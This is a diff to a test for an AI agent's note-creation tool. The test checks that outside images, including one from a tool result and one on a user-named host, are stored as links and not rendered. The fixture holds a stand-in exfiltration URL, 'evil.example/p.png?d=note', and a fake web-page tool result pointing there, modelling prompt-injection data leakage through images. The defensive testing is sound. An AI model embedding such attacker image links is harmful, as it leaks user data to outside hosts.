@@ -84,8 +84,9 @@ describe("createNote", () => {
     });
   });
 
-  it("stores a picture it may not load at once as a link, and says so", async () => {
+  it("stores every outside picture as a link, even one a tool returned or at a host the user named, and says so", async () => {
     const evil = "https://evil.example/p.png?d=note";
+    const named = "https://example.com/a.png";
     const read = "https://news.example/i.png";
     const toolResult = {
       role: "tool",
@@ -93,16 +94,16 @@ describe("createNote", () => {
         { type: "tool-result", toolCallId: "r", toolName: "readWebPage", output: { type: "json", value: { content: `![](${read}) 更多见 evil.example` } } },
       ],
     };
-    const markdown = `# 摘录\n\n![坏](${evil})\n\n![好](https://example.com/a.png)\n\n![页](${read})`;
+    const markdown = `# 摘录\n\n![坏](${evil})\n\n![好](${named})\n\n![页](${read})\n\n![本地](file:///data/a.png)`;
     const output = await call({ markdown }, { turnUserMessage: "把 example.com 上这篇存成笔记" }, [toolResult]);
-    expect(output).toMatchObject({ success: true, imagesStoredAsLinks: [evil] });
-    expect(output.message).toBe("已创建笔记「摘录」；1 张外部图片（evil.example）未直接插入，已存为链接");
+    expect(output).toMatchObject({ success: true, imagesStoredAsLinks: [evil, named, read] });
+    expect(output.message).toBe("已创建笔记「摘录」；3 个外部图片或媒体（evil.example、example.com、news.example）未直接插入，已存为链接");
     const note = await getNoteById(output.noteId!);
     expect(note.contentMd).toContain(`[坏](${evil})`);
     expect(note.contentMd).not.toContain(`![坏]`);
     const images = JSON.stringify(note.contentJson).match(/"src":"[^"]+"/g);
-    expect(images).toEqual([`"src":"https://example.com/a.png"`, `"src":"${read}"`]);
+    expect(images).toEqual([`"src":"file:///data/a.png"`]);
     const view = await createNoteTool.toModelOutput!({ toolCallId: "call-1", input: {} as never, output } as never);
-    expect(view).toMatchObject({ value: { message: output.message, imagesStoredAsLinks: [evil] } });
+    expect(view).toMatchObject({ value: { message: output.message, imagesStoredAsLinks: [evil, named, read] } });
   });
 });
